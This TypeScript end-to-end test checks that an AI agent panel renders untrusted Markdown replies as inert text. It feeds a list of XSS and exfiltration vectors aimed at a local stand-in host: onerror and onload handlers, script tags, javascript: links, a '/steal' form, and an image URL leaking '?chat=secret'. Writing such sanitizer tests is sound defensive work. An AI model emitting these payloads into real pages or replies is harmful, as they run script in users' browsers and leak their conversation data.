// The agent's Markdown is outside input: a reply full of script, controls and remote addresses
// shows as text in the built window, runs nothing and fetches nothing.
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, expect, test } from 'vitest';
import { isConversationRequest } from '../main/test/scriptedModelServer';
import { agentPanel as panel, type ClaudeApp, composer, startClaudeApp } from './claudeApp';

let stage: ClaudeApp;
/** A stand-in for a remote host: anything it is asked for would have left the machine. */
let remote: http.Server;
const fetched: string[] = [];
let reply = '';

beforeAll(async () => {
  remote = http.createServer((req, res) => {
    fetched.push(req.url ?? '');
    res.writeHead(200, { 'Content-Type': 'image/png' }).end();
  });
  await new Promise<void>((resolve) => remote.listen(0, '127.0.0.1', resolve));
  stage = await startClaudeApp('Markdown', ({ request }) => ({
    content: [{ type: 'text', text: isConversationRequest(request) ? reply : 'Title' }],
  }));
}, 120_000);

afterAll(async () => {
  await stage?.stop();
  await new Promise((resolve) => remote?.close(resolve));
});

test('a reply of script, controls and remote addresses shows as inert text and fetches nothing', async () => {
  const { page } = stage.app;
  const host = `http://127.0.0.1:${(remote.address() as AddressInfo).port}`;
  const vectors = [
    `<img src="${host}/img.png" onerror="window.krvPwned='img'">`,
    `![chart](${host}/leak.png?chat=secret)`,
    `<script>window.krvPwned='script'</script>`,
    '[click me](javascript:window.krvPwned="link")',
    `<form action="${host}/steal"><input name="q" value="x"><button>Go</button></form>`,
    `<svg onload="window.krvPwned='svg'"><circle r="4"/></svg>`,
    `<a href="https://example.com/" onmouseover="window.krvPwned='hover'">hover me</a>`,
    `<iframe src="${host}/frame"></iframe>`,
    `<div style="background:url(${host}/bg.png)">styled words</div>`,
    `<video poster="${host}/poster.png"></video><audio src="${host}/sound.mp3"></audio>`,
    `<details open ontoggle="window.krvPwned='toggle'"><summary>more</summary>inside</details>`,
    '**still bold** and [a real link](https://example.com/docs)',
  ];
  reply = vectors.join('\n\n');
  await composer(page).click();
  await page.keyboard.type('Show me everything');
  await page.keyboard.press('Enter');
  const md = panel(page).locator('[data-message-role="assistant"] .krv-md').last();
  await md.getByText('still bold').waitFor({ timeout: 60_000 });
  await md.getByText('hover me').hover();
  // A fixed wait for a negative: the hover runs nothing and fetches nothing.
  await new Promise((r) => setTimeout(r, 1000));

  expect(await page.evaluate(() => (window as { krvPwned?: string }).krvPwned)).toBeUndefined();
  expect(fetched).toEqual([]);
  const found = await md.evaluate((root) => ({
    forbidden: [...root.querySelectorAll('img, script, form, input, button, select, textarea, iframe, svg, video, audio, style')].map(
      (el) => el.tagName,
    ),
    handlers: [...root.querySelectorAll('*')].flatMap((el) => el.getAttributeNames().filter((n) => n.startsWith('on') || n === 'style')),
    hrefs: [...root.querySelectorAll('a')].map((a) => a.getAttribute('href')),
  }));
  expect(found.forbidden).toEqual([]);
  expect(found.handlers).toEqual([]);
  expect(found.hrefs.filter((h) => h && !/^https:\/\//.test(h))).toEqual([]);
  // What was harmless stays: the words, the emphasis and the web links.
  expect(await md.locator('strong').innerText()).toBe('still bold');
  expect(found.hrefs).toEqual(expect.arrayContaining(['https://example.com/', 'https://example.com/docs']));
  expect(await md.innerText()).toContain('styled words');
}, 120_000);
